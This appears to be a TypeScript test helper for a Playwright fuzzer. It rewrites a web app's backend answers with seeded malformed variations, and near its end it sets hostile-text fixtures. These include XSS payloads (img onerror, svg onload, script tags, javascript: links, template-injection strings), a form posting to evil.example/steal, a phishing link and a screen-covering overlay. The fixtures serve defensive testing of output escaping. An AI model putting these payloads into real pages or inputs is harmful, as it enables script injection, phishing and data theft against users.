// Generated variations of the backend's answers, for the journey-level fuzzer and the
// hostile-text journeys. Every choice comes from a seeded generator, so a failing case
// replays exactly from its seed.
import type { Page, Route } from 'playwright-core';

export type Rng = () => number;

/** mulberry32: small, fast, and the same sequence for the same seed on every machine. */
export function seeded(seed: number): Rng {
  let a = seed >>> 0;
  return () => {
    a = (a + 0x6d2b79f5) >>> 0;
    let t = a;
    t = Math.imul(t ^ (t >>> 15), t | 1);
    t ^= t + Math.imul(t ^ (t >>> 7), t | 61);
    return ((t ^ (t >>> 14)) >>> 0) / 4294967296;
  };
}

/** A seed made of several parts (FNV-1a), so every endpoint call gets a sequence of its own. */
export function seedOf(...parts: (string | number)[]): number {
  let h = 0x811c9dc5;
  for (const ch of parts.join('\u0000')) {
    h ^= ch.charCodeAt(0);
    h = Math.imul(h, 0x01000193);
  }
  return h >>> 0;
}

export function pick<T>(rng: Rng, items: readonly T[]): T {
  return items[Math.floor(rng() * items.length)];
}

/** 100 KB of text without a break, the kind that overflows every line it lands on. */
export const HUGE_TEXT = 'Loremipsum'.repeat(10_240);

/** The three update actions answer bare text, not an envelope. */
export const ACTION_PATHS = new Set([
  '/user/UpNotification',
  '/user/UpdateWebRequestStatus',
  '/user/InsertWebShiftsApply',
]);

export interface Answer {
  status: number;
  contentType: string;
  body: string;
}

export interface Variation {
  name: string;
  /** The varied answer, and a note of what exactly changed (for the failure report). */
  vary(real: Answer, rng: Rng): { answer: Answer; note: string };
}

type Json = null | boolean | number | string | Json[] | { [key: string]: Json };
type JsonObject = { [key: string]: Json };

const isObject = (v: unknown): v is JsonObject =>
  typeof v === 'object' && v !== null && !Array.isArray(v);

const JSON_TYPE = 'application/json; charset=utf-8';

/** A variation of the parsed envelope; answers that are not an envelope pass unchanged. */
function onEnvelope(name: string, change: (envelope: JsonObject, rng: Rng) => string): Variation {
  return {
    name,
    vary(real, rng) {
      let envelope: unknown;
      try {
        envelope = JSON.parse(real.body);
      } catch {
        return { answer: real, note: 'not an envelope, unchanged' };
      }
      if (!isObject(envelope)) return { answer: real, note: 'not an envelope, unchanged' };
      const note = change(envelope, rng);
      return { answer: { ...real, body: JSON.stringify(envelope) }, note };
    },
  };
}

function rawAnswer(name: string, body: string, contentType = JSON_TYPE): Variation {
  return { name, vary: (real) => ({ answer: { ...real, contentType, body }, note: name }) };
}

/** Every record reachable in the data, with the path that names it. */
function recordsIn(value: Json, path = 'data', depth = 0): { path: string; record: JsonObject }[] {
  if (depth > 3) return [];
  const out: { path: string; record: JsonObject }[] = [];
  if (Array.isArray(value)) {
    value.forEach((v, i) => out.push(...recordsIn(v, `${path}[${i}]`, depth + 1)));
  } else if (isObject(value)) {
    out.push({ path, record: value });
    for (const [k, v] of Object.entries(value)) {
      if (typeof v === 'object' && v !== null) out.push(...recordsIn(v, `${path}.${k}`, depth + 1));
    }
  }
  return out;
}

const DELETE = Symbol('delete');
type ValueChange = (old: Json, rng: Rng) => Json | typeof DELETE;

const OTHER_TYPES: Json[] = [
  true,
  false,
  0,
  1,
  -1,
  3.5,
  1e21,
  'text',
  [],
  {},
  [1, 'two'],
  { a: { b: 1 } },
];

/** What a single record value can turn into. */
const VALUE_CHANGES: [string, ValueChange][] = [
  ['missing', () => DELETE],
  ['null', () => null],
  [
    'wrong type',
    (old, rng) =>
      pick(
        rng,
        OTHER_TYPES.filter((v) => typeof v !== typeof old || v === null),
      ),
  ],
  ['number as text', (old) => (typeof old === 'number' ? String(old) : old)],
  ['text as number', (old) => (typeof old === 'string' && /^\d+$/.test(old) ? Number(old) : 12345)],
  ['huge text', () => HUGE_TEXT],
  ['nested object', (old) => ({ value: old, nested: { deeper: [old] } })],
  ['nested list', (old) => [old, [old]]],
  ['empty text', () => ''],
];

function setValue(record: JsonObject, key: string, value: Json | typeof DELETE): void {
  if (value === DELETE) delete record[key];
  else record[key] = value;
}

function describeValue(value: Json | typeof DELETE): string {
  if (value === DELETE) return 'deleted';
  const text = JSON.stringify(value);
  return text.length > 40 ? `${text.slice(0, 37)}...` : text;
}

function numbersAsText(value: Json): Json {
  if (typeof value === 'number') return String(value);
  if (Array.isArray(value)) return value.map(numbersAsText);
  if (isObject(value)) {
    return Object.fromEntries(Object.entries(value).map(([k, v]) => [k, numbersAsText(v)]));
  }
  return value;
}

/** The text a one-record list carries instead of records. */
const MESSAGE = 'Nothing is waiting for you right now.';

function conventionRecord(envelope: JsonObject, index: number): JsonObject {
  const data = envelope.data;
  const records = Array.isArray(data) ? data.filter(isObject) : isObject(data) ? [data] : [];
  return { ...(records[index] ?? records[0] ?? {}) };
}

/** One record whose "responseMessage" is set (or removed) as given. */
function oneRecord(name: string, message: Json | typeof DELETE): Variation {
  return onEnvelope(name, (envelope) => {
    const record = conventionRecord(envelope, 0);
    setValue(record, 'responseMessage', message);
    envelope.data = [record];
    return `responseMessage ${describeValue(message)}`;
  });
}

/** Some values of every record changed at once: the variation most cases get. */
const MANY_VALUES = 'many values';

/** Variations of an envelope answer: its records, its data, its form, the message convention. */
export const ENVELOPE_VARIATIONS: Variation[] = [
  ...VALUE_CHANGES.map(([change, to]) =>
    onEnvelope(`one value: ${change}`, (envelope, rng) => {
      const records = recordsIn(envelope.data ?? null).filter((r) => Object.keys(r.record).length);
      if (!records.length) return 'no record to vary';
      const { path, record } = pick(rng, records);
      const key = pick(rng, Object.keys(record));
      const value = to(record[key], rng);
      setValue(record, key, value);
      return `${path}.${key} = ${describeValue(value)}`;
    }),
  ),
  onEnvelope(MANY_VALUES, (envelope, rng) => {
    const changes: string[] = [];
    for (const { path, record } of recordsIn(envelope.data ?? null)) {
      for (const key of Object.keys(record)) {
        if (rng() >= 0.3) continue;
        const [change, to] = pick(rng, VALUE_CHANGES);
        setValue(record, key, to(record[key], rng));
        changes.push(`${path}.${key}: ${change}`);
      }
    }
    return changes.length ? changes.join(', ') : 'no record to vary';
  }),
  onEnvelope('same key in every record', (envelope, rng) => {
    const records = recordsIn(envelope.data ?? null).filter((r) => Object.keys(r.record).length);
    if (!records.length) return 'no record to vary';
    const key = pick(rng, Object.keys(pick(rng, records).record));
    const [change, to] = pick(rng, VALUE_CHANGES);
    for (const { record } of records)
      if (key in record) setValue(record, key, to(record[key], rng));
    return `every "${key}": ${change}`;
  }),
  onEnvelope('every key of one record', (envelope, rng) => {
    const records = recordsIn(envelope.data ?? null).filter((r) => Object.keys(r.record).length);
    if (!records.length) return 'no record to vary';
    const { path, record } = pick(rng, records);
    const changes = Object.keys(record).map((key) => {
      const [change, to] = pick(rng, VALUE_CHANGES);
      setValue(record, key, to(record[key], rng));
      return `${key}: ${change}`;
    });
    return `${path}: ${changes.join(', ')}`;
  }),
  onEnvelope('numbers as text', (envelope) => {
    envelope.data = numbersAsText(envelope.data ?? null);
    return 'every number in the data as text';
  }),
  onEnvelope('record emptied', (envelope, rng) => {
    const records = recordsIn(envelope.data ?? null);
    if (!records.length) return 'no record to empty';
    const { path, record } = pick(rng, records);
    for (const key of Object.keys(record)) delete record[key];
    return `${path} = {}`;
  }),
  onEnvelope('record not an object', (envelope, rng) => {
    const data = envelope.data;
    if (!Array.isArray(data) || !data.length) return 'no list';
    const i = Math.floor(rng() * data.length);
    data[i] = pick(rng, [null, 'text', 7, [], true, [data[i]]]);
    return `data[${i}] = ${describeValue(data[i])}`;
  }),
  ...(
    [
      ['data absent', DELETE],
      ['data null', null],
      ['data empty text', ''],
      ['data empty list', []],
      ['data empty object', {}],
      ['data text', 'surprise'],
      ['data number', 1],
      ['data true', true],
    ] as [string, Json | typeof DELETE][]
  ).map(([name, value]) =>
    onEnvelope(name, (envelope) => {
      setValue(envelope, 'data', value);
      return name;
    }),
  ),
  onEnvelope('list as object', (envelope) => {
    const data = envelope.data;
    envelope.data = Array.isArray(data) ? (data[0] ?? {}) : (data ?? {});
    return 'the first record instead of the list';
  }),
  onEnvelope('object as list', (envelope) => {
    const data = envelope.data ?? null;
    envelope.data = Array.isArray(data) ? [data] : [data];
    return 'the data wrapped in a list';
  }),
  onEnvelope('junk in the list', (envelope, rng) => {
    const data = envelope.data ?? null;
    const list = Array.isArray(data) ? data : [data];
    const at = Math.floor(rng() * (list.length + 1));
    list.splice(at, 0, null, 7, 'text', [], {}, [{}]);
    envelope.data = list;
    return `junk at ${at}`;
  }),
  onEnvelope('list doubled', (envelope) => {
    const data = envelope.data;
    if (Array.isArray(data)) envelope.data = [...data, ...data.map((v) => structuredClone(v))];
    return 'every record twice';
  }),
  // The message convention: exactly one record whose "responseMessage" is not the empty text.
  oneRecord('one record, message', MESSAGE),
  oneRecord('one record, huge message', HUGE_TEXT),
  oneRecord('one record, empty message', ''),
  oneRecord('one record, null message', null),
  oneRecord('one record, no message', DELETE),
  oneRecord('one record, message not text', { text: MESSAGE }),
  onEnvelope('two records, messages', (envelope) => {
    envelope.data = [
      { ...conventionRecord(envelope, 0), responseMessage: MESSAGE },
      { ...conventionRecord(envelope, 1), responseMessage: 'A second message.' },
    ];
    return 'two records with messages';
  }),
  // The envelope itself.
  onEnvelope('refused', (envelope) => {
    envelope.success = false;
    envelope.message = 'Refused by the office';
    return 'success false';
  }),
  onEnvelope('refused without message', (envelope) => {
    envelope.success = false;
    delete envelope.message;
    return 'success false, no message';
  }),
  onEnvelope('success as text', (envelope) => {
    envelope.success = 'true';
    return 'success "true"';
  }),
  onEnvelope('message not text', (envelope) => {
    envelope.message = 42;
    return 'message 42';
  }),
  rawAnswer('envelope a list', '[{"success":true}]'),
  rawAnswer('not JSON', '<!doctype html><title>Error</title>'),
  rawAnswer('empty body', ''),
  rawAnswer('HTML page', '<!doctype html><h1>Service Unavailable</h1>', 'text/html'),
];

/** Variations of an action's bare result text. */
export const ACTION_VARIATIONS: Variation[] = [
  '',
  '0',
  '1',
  '2',
  '3',
  '9',
  'null',
  ' 1',
  '1\n',
  '{"success":true,"data":"1"}',
  '<html><body>Error</body></html>',
  HUGE_TEXT,
].map((body) =>
  rawAnswer(`action answers ${describeValue(body)}`, body, 'text/plain; charset=utf-8'),
);

/** The address look-up answers a bare list, not an envelope. */
export const ADDRESS_PATH = '/geocode/search';

/** An envelope variation applied to a bare answer, as if it were an envelope's data. */
function onBare(variation: Variation): Variation {
  return {
    name: variation.name,
    vary(real, rng) {
      let value: unknown;
      try {
        value = JSON.parse(real.body);
      } catch {
        return variation.vary(real, rng);
      }
      const wrapped = { ...real, body: JSON.stringify({ success: true, data: value }) };
      const { answer, note } = variation.vary(wrapped, rng);
      try {
        const out: unknown = JSON.parse(answer.body);
        if (isObject(out) && 'success' in out) {
          const body = 'data' in out ? JSON.stringify(out.data) : '';
          return { answer: { ...answer, body }, note };
        }
      } catch {
        // Not JSON any more: sent as the variation made it.
      }
      return { answer, note };
    },
  };
}

const BARE_VARIATIONS = ENVELOPE_VARIATIONS.map(onBare);

/** What an action answers when the case leaves it alone: done, without touching the data. */
export const ACTION_DONE: Answer = {
  status: 200,
  contentType: 'text/plain; charset=utf-8',
  body: '1',
};

export interface FlowEndpoints {
  name: string;
  /** Varied in most cases of the flow. */
  primary: string;
  /** Varied now and then. */
  others: string[];
}

export interface CasePlan {
  index: number;
  seed: number;
  flow: string;
  variations: Map<string, Variation>;
}

/** A variation for an endpoint; most envelope answers get many of their values changed. */
function chooseVariation(rng: Rng, path: string): Variation {
  if (ACTION_PATHS.has(path)) return pick(rng, ACTION_VARIATIONS);
  const all = path === ADDRESS_PATH ? BARE_VARIATIONS : ENVELOPE_VARIATIONS;
  const many = rng() < 0.4;
  return many ? all.find((v) => v.name === MANY_VALUES)! : pick(rng, all);
}

/** `count` cases shared out over the flows in turn; each varies one or more endpoints. */
export function planCases(flows: FlowEndpoints[], count: number, baseSeed: number): CasePlan[] {
  const plans: CasePlan[] = [];
  for (let index = 0; index < count; index++) {
    const flow = flows[index % flows.length];
    const seed = seedOf(baseSeed, index);
    const rng = seeded(seed);
    const variations = new Map<string, Variation>();
    if (rng() < 0.85) variations.set(flow.primary, chooseVariation(rng, flow.primary));
    for (const path of flow.others) {
      if (rng() < 0.35) variations.set(path, chooseVariation(rng, path));
    }
    if (!variations.size) {
      const path = pick(rng, [flow.primary, ...flow.others]);
      variations.set(path, chooseVariation(rng, path));
    }
    plans.push({ index, seed, flow: flow.name, variations });
  }
  return plans;
}

/** Rewrites one answer; undefined leaves the real answer as it is. */
export type Rewrite = (
  path: string,
  real: Answer,
  call: number,
) => { answer: Answer; note: string } | undefined;

/**
 * Answers every backend request of a page: the real answer of the reference backend,
 * rewritten. The three actions never reach the backend, so every case starts from the
 * same seeded data.
 */
export class AnswerRewriter {
  rewrite: Rewrite | undefined;
  /** What was changed since the last reset, for the failure report. */
  readonly notes: string[] = [];
  private readonly calls = new Map<string, number>();

  async install(page: Page): Promise<void> {
    await page.route('**/api/**', (route) => this.handle(route));
    await page.route('**/geocode/**', (route) => this.handle(route));
  }

  /** Starts a new case: fresh call counts, no notes. */
  reset(rewrite: Rewrite | undefined): void {
    this.rewrite = rewrite;
    this.notes.length = 0;
    this.calls.clear();
  }

  /** Varies the endpoints a case plan names; the variation's choices are seeded per call. */
  static forPlan(plan: CasePlan): Rewrite {
    return (path, real, call) => {
      const variation = plan.variations.get(path);
      if (!variation) return undefined;
      const { answer, note } = variation.vary(real, seeded(seedOf(plan.seed, path, call)));
      return { answer, note: `${variation.name}: ${note}` };
    };
  }

  private async handle(route: Route): Promise<void> {
    const path = new URL(route.request().url()).pathname.replace(/^\/api/, '');
    const call = this.calls.get(path) ?? 0;
    this.calls.set(path, call + 1);
    try {
      let real = ACTION_DONE;
      if (!ACTION_PATHS.has(path)) {
        const response = await route.fetch();
        real = {
          status: response.status(),
          contentType: response.headers()['content-type'] ?? JSON_TYPE,
          body: await response.text(),
        };
      }
      const rewritten = this.rewrite?.(path, real, call);
      if (rewritten) this.notes.push(`${path}#${call} ${rewritten.note}`);
      const answer = rewritten?.answer ?? real;
      await route.fulfill({
        status: answer.status,
        contentType: answer.contentType,
        body: answer.body,
      });
    } catch {
      // The page went away while the answer was on its way (a reload between cases).
    }
  }
}

/**
 * A text that runs script wherever it is drawn as markup, and reads "49" wherever it is
 * evaluated as a template. Drawn as text, it shows exactly as written.
 */
export const PAYLOAD =
  '<img src=x onerror="window.__xss=1;alert(1)">"><svg onload="window.__xss=1">' +
  '<script>window.__xss=1</script>javascript:window.__xss=1 {{7*7}} ${7*7} ' +
  '<a href="javascript:window.__xss=1">tap</a>';

/** The hostile text that replaces the text under a key: the key names where it came from. */
export const hostileText = (key: string): string => `${key}: ${PAYLOAD}`;

/** Notice HTML with every way markup can run script or leave the app, and one document link. */
export const HOSTILE_HTML =
  '<div class="modal-body"><p>Read the documents below.</p>' +
  '<img src=x onerror="window.__xss=1;alert(1)"><script>window.__xss=1</script>' +
  '<svg onload="window.__xss=1"><circle r="4"></circle></svg>' +
  '<iframe src="javascript:window.__xss=1"></iframe>' +
  '<form action="https://evil.example/steal"><input name="q"><button>Send</button></form>' +
  '<div class="cover" style="position:fixed;top:0;left:0;width:100vw;height:56px;z-index:99999;background:#fff">A cover over the title bar</div>' +
  '<div class="aTag">' +
  '<a href="javascript:window.__xss=1">Script link</a>' +
  '<a href="https://evil.example/phish">Web link</a>' +
  '<a href="data:text/html,<script>window.__xss=1</script>">Data link</a>' +
  '<a>Link without address</a>' +
  '<a href="12" onclick="window.__xss=1" onmouseover="window.__xss=1">Code of Conduct</a>' +
  '</div>{{7*7}}</div>';

/** Keys the journeys need as sent: the venue's address, document addresses, the message. */
export const KEPT_AS_SENT: ReadonlySet<string> = new Set([
  'venueLocation',
  'docPath',
  'url',
  'path',
  'responseMessage',
]);

/** Every text of every record replaced, but for the keys kept as they are. */
export function textsReplaced(
  keep: ReadonlySet<string>,
  textFor: (key: string) => string,
): Rewrite {
  return (path, real) => {
    if (ACTION_PATHS.has(path) || path === '/user/ValidLogin' || path === '/User/SaveAppToken') {
      return undefined;
    }
    let envelope: unknown;
    try {
      envelope = JSON.parse(real.body);
    } catch {
      return undefined;
    }
    if (!isObject(envelope)) return undefined;
    let replaced = 0;
    for (const { record } of recordsIn(envelope.data ?? null)) {
      for (const [key, value] of Object.entries(record)) {
        if (typeof value !== 'string' || keep.has(key)) continue;
        record[key] = textFor(key);
        replaced++;
      }
    }
    return {
      answer: { ...real, body: JSON.stringify(envelope) },
      note: `${replaced} texts replaced`,
    };
  };
}

/** Every text replaced by its hostile text; notice HTML by hostile HTML. */
export const hostileTexts = (keep: ReadonlySet<string>): Rewrite =>
  textsReplaced(keep, (key) => (key === 'body' ? HOSTILE_HTML : hostileText(key)));
